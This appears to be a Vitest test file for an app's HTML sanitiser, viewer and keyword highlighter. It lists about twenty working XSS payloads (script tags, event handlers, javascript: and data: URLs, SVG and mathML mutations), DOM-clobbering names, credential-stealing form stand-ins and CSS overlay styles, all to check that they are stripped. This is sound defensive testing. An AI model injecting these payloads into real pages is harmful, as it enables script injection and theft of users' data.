// @vitest-environment jsdom
import { describe, expect, it } from 'vitest'
import { highlightHtml, sanitizeHtml, tableBorderStyle, viewHtmlText } from '@/common/html'

/** Parses sanitised HTML the way the screen would. */
function parse(html: string): HTMLElement {
  const host = document.createElement('div')
  host.innerHTML = html
  return host
}

const attacks: [string, string][] = [
  ['a script tag', '<p>hi</p><script>alert(1)</script>'],
  ['a script tag in capitals', '<SCRIPT SRC="//evil/x.js"></SCRIPT>'],
  ['an image error handler', '<img src="x" onerror="alert(1)">'],
  ['a body load handler', '<body onload="alert(1)">'],
  ['a javascript: link', '<a href="javascript:alert(1)">x</a>'],
  ['a javascript: link hidden by blanks and entities', '<a href=" &#106;ava&#x09;script:alert(1)">x</a>'],
  ['a data: link', '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">x</a>'],
  ['a data: frame', '<iframe src="data:text/html,<script>alert(1)</script>"></iframe>'],
  ['an svg load handler', '<svg onload="alert(1)"><circle r="1"/></svg>'],
  ['an svg animation that sets a javascript: address', '<svg><a><animate attributeName="href" values="javascript:alert(1)"/><text>x</text></a></svg>'],
  ['an svg script', '<svg><script>alert(1)</script></svg>'],
  ['an svg link to javascript:', '<svg><a xlink:href="javascript:alert(1)"><text>x</text></a></svg>'],
  ['a math mutation', '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)>'],
  ['a noscript breakout', '<noscript><p title="</noscript><img src=x onerror=alert(1)>">'],
  ['an object', '<object data="javascript:alert(1)"></object>'],
  ['an embed', '<embed src="javascript:alert(1)">'],
  ['a form action', '<form action="javascript:alert(1)"><button>go</button></form>'],
  ['a button formaction', '<button formaction="javascript:alert(1)">go</button>'],
  ['a meta refresh', '<meta http-equiv="refresh" content="0;url=javascript:alert(1)">'],
  ['a video poster on data:', '<video poster="data:image/svg+xml,<svg onload=alert(1)>"></video>'],
  ['a details toggle handler', '<details open ontoggle="alert(1)">x</details>'],
]

// what may never survive: executable elements, handlers and script or data addresses
function dangers(root: HTMLElement): string[] {
  const found: string[] = []
  for (const element of root.querySelectorAll('*')) {
    const tag = element.tagName.toLowerCase()
    if (['script', 'iframe', 'object', 'embed', 'meta', 'base'].includes(tag)) found.push(tag)
    for (const { name, value } of Array.from(element.attributes)) {
      if (name.startsWith('on')) found.push(`${tag}[${name}]`)
      const address = value.replace(/[\s\u0000-\u001f]/g, '').toLowerCase()
      if (address.startsWith('javascript:')) found.push(`${tag}[${name}] javascript:`)
      if (address.startsWith('data:') && !(tag === 'img' && name === 'src')) found.push(`${tag}[${name}] data:`)
    }
  }
  return found
}

describe('sanitizeHtml', () => {
  it.each(attacks)('takes the danger out of %s', (_, attack) => {
    expect(dangers(parse(sanitizeHtml(attack)))).toEqual([])
    expect(dangers(parse(viewHtmlText(attack)))).toEqual([])
    expect(dangers(parse(highlightHtml(attack, { keys: 'x' })))).toEqual([])
  })

  it.each([
    ['<img name="getElementById" src="a.png">', 'img', 'name'],
    ['<p id="cookie">x</p>', 'p', 'id'],
    ['<a id="location" href="/x">x</a>', 'a', 'id'],
    ['<img id="defaultView" src="a.png">', 'img', 'id'],
  ])('drops names that would clobber the document: %s', (html, tag, attribute) => {
    expect(parse(sanitizeHtml(html)).querySelector(tag)?.hasAttribute(attribute)).toBe(false)
  })

  // each a form that would send what is typed into it elsewhere, with the text the user should still read
  it.each([
    ['a form with its fields', '<form action="https://other.example/steal" method="post"><p>请验证</p><input name="pw"><textarea name="t">说明</textarea></form>', '请验证说明'],
    ['a button outside a form', '<p>请验证</p><button form="f" formaction="https://other.example/b">验证</button>', '请验证验证'],
    ['a list to choose from', '<select name="s"><option>甲</option></select><p>请验证</p>', '甲请验证'],
    ['an input that submits', '<p>请验证</p><input type="submit" formaction="https://other.example/i" value="验证">', '请验证'],
  ])('drops %s, keeping its text', (_, html, text) => {
    for (const root of [parse(sanitizeHtml(html)), parse(viewHtmlText(html)), parse(highlightHtml(html, { keys: '验证' }))]) {
      expect(root.querySelectorAll('form, input, button, select, textarea, [formaction]')).toHaveLength(0)
      expect(root.textContent).toContain(text)
    }
  })

  it('keeps a picture of data: and ordinary formatting', () => {
    const root = parse(sanitizeHtml('<p style="color:red"><b>粗</b><img src="data:image/png;base64,iVBORw0KGgo="></p>'))
    expect(root.querySelector('img')?.getAttribute('src')).toBe('data:image/png;base64,iVBORw0KGgo=')
    expect(root.querySelector('p')?.getAttribute('style')).toBe('color:red')
    expect(root.querySelector('b')?.textContent).toBe('粗')
  })

  it('opens links in a new context that cannot reach the app', () => {
    const link = parse(sanitizeHtml('<a href="https://example.org/a" target="_self" rel="opener">a</a>')).querySelector('a')!
    expect(link.getAttribute('href')).toBe('https://example.org/a')
    expect(link.getAttribute('target')).toBe('_blank')
    expect(link.getAttribute('rel')).toBe('noopener noreferrer')
  })

  it('drops style blocks unless the view scopes them', () => {
    expect(parse(sanitizeHtml('<style>body{display:none}</style><p>x</p>')).querySelector('style')).toBeNull()
    expect(parse(sanitizeHtml('<style>p{color:red}</style><p>x</p>', { styleBlocks: true })).querySelector('style')?.textContent).toBe(
      'p{color:red}',
    )
  })
})

describe('viewHtmlText', () => {
  const styleOf = (html: string, selector: string) => parse(viewHtmlText(html)).querySelector(selector)?.getAttribute('style')

  it('puts the table border block first', () => {
    const root = parse(viewHtmlText('<table><tr><td>1</td></tr></table>'))
    expect(root.firstElementChild?.outerHTML).toBe(tableBorderStyle)
    expect(root.querySelector('td')?.textContent).toBe('1')
  })

  it.each([
    ['a font size before a colour', '<span style="font-size: 18px;color: red">x</span>', 'color: red'],
    ['a font family and a line height', '<span style="font-family:宋体;line-height:2;color:blue;">x</span>', 'color:blue;'],
    ['a declaration in capitals', '<span style="FONT-SIZE: 18px;color: red">x</span>', 'FONT-SIZE: 18px;color: red'],
    ['a line height with no ";" on its line', '<span style="color:red;line-height:2\n;">x</span>', 'color:red;line-height:2\n;'],
    ['a single-quoted style', `<span style='font-size:9px;color:red'>x</span>`, 'color:red'],
  ])('rewrites %s', (_, html, style) => {
    expect(styleOf(html, 'span')).toBe(style)
  })

  it('removes the declarations inside style blocks', () => {
    const styles = parse(viewHtmlText('<style>p{font-size:30px;color:red}</style><p>x</p>')).querySelectorAll('style')
    expect(styles[1]?.textContent).toBe('p{color:red}')
  })

  it.each([
    ['visible text', '<p>设置 font-size: 大; 再看 line-height:1;</p>', '设置 font-size: 大; 再看 line-height:1;'],
    ['another attribute', '<p title="font-size:2;">x</p>', 'x'],
    ['a comparison sign in the text', '<p>a<b>粗</b> 1 < 2 font-size:3; ok</p>', 'a粗 1 < 2 font-size:3; ok'],
  ])('leaves declarations written in %s alone', (_, html, text) => {
    const root = parse(viewHtmlText(html))
    expect(root.querySelector('p')?.textContent).toBe(text)
  })

  it('keeps a title attribute that reads like a declaration', () => {
    expect(parse(viewHtmlText('<p title="font-size:2;">x</p>')).querySelector('p')?.getAttribute('title')).toBe('font-size:2;')
  })
})

describe('highlightHtml', () => {
  const marks = (html: string) => Array.from(parse(html).querySelectorAll('span[style]')).map((mark) => mark.textContent)

  it('wraps the content in a block of the given class and leaves it alone without keys', () => {
    const root = parse(highlightHtml('<b>仪器</b>名称', { wrapperClass: 'title-line' }))
    expect(root.innerHTML).toBe('<div class="title-line"><b>仪器</b>名称</div>')
  })

  it('colours both occurrences of the key and nothing else', () => {
    const html = highlightHtml('显微镜与显微镜头', { keys: '显微镜' })
    expect(marks(html)).toEqual(['显微镜', '显微镜'])
    expect(parse(html).textContent).toBe('显微镜与显微镜头')
    expect(parse(html).querySelector('span')?.getAttribute('style')).toBe('color:#FD463E;font-weight:normal;')
  })

  it('takes the colour and the weight it is given', () => {
    const html = highlightHtml('abc', { keys: 'b', color: '#00f', weight: true })
    expect(parse(html).querySelector('span')?.getAttribute('style')).toBe('color:#00f;font-weight:bold;')
  })

  it.each([
    ['a dot', 'a.b', 'a.b axb', ['a.b']],
    ['a parenthesis', '(1)', 'x(1)y 1', ['(1)']],
    ['overlapping text', 'aa', 'aaa', ['aa']],
    ['a different case', 'Lab', 'lab LAB Lab', ['Lab']],
  ])('matches keys with %s only as themselves', (_, keys, content, found) => {
    expect(marks(highlightHtml(content, { keys }))).toEqual(found)
  })

  it.each([
    ['a tag name', 'span', '<span class="x">span</span>', '<div class="w"><span class="x"><span style="color:#FD463E;font-weight:normal;">span</span></span></div>'],
    ['a link tag', 'a', '<a href="/a">b</a>', '<div class="w"><a href="/a" rel="noopener noreferrer" target="_blank">b</a></div>'],
    ['an attribute value', 'red', '<i style="color:red">x</i>', '<div class="w"><i style="color:red">x</i></div>'],
    ["the wrapper's class", 'w', 'xw', '<div class="w">x<span style="color:#FD463E;font-weight:normal;">w</span></div>'],
  ])('matches in the visible text only, never in %s', (_, keys, content, html) => {
    expect(parse(highlightHtml(content, { keys, wrapperClass: 'w' })).innerHTML).toBe(html)
  })

  // the content is drawn in the page's own document: no inline style of it may lay a box over the page
  it.each([
    ['a fixed box', 'position:fixed;inset:0;color:red', ['position']],
    ['a stacking order', 'position:relative;z-index:2147483647;color:red', ['position', 'z-index']],
    ['a viewport-sized box', 'width:100vw;height:calc(100vh - 1px);min-height:50dvh;max-width:10vmin;color:red', ['width', 'height', 'min-height', 'max-width']],
    ['a viewport size kept in a variable', '--cover:100vh;color:red', ['--cover']],
  ])('takes the overlay out of %s and keeps the rest', (_, style, dropped) => {
    const element = parse(highlightHtml(`<i style="${style}">x</i>`, { keys: 'x' })).querySelector('i')!
    for (const name of dropped) expect(element.style.getPropertyValue(name)).toBe('')
    expect(element.style.getPropertyValue('color')).toBe('red')
  })

  it('drops a style attribute left with nothing, and keeps its own marks', () => {
    const root = parse(highlightHtml('<b style="position:fixed;z-index:9">x</b>', { keys: 'x', color: '#00f' }))
    expect(root.querySelector('b')?.hasAttribute('style')).toBe(false)
    expect(root.querySelector('b span')?.getAttribute('style')).toBe('color:#00f;font-weight:normal;')
  })

  it('matches an "&" of the visible text without breaking its entity', () => {
    const html = highlightHtml('A &amp; B', { keys: '&' })
    expect(marks(html)).toEqual(['&'])
    expect(parse(html).textContent).toBe('A & B')
  })
})
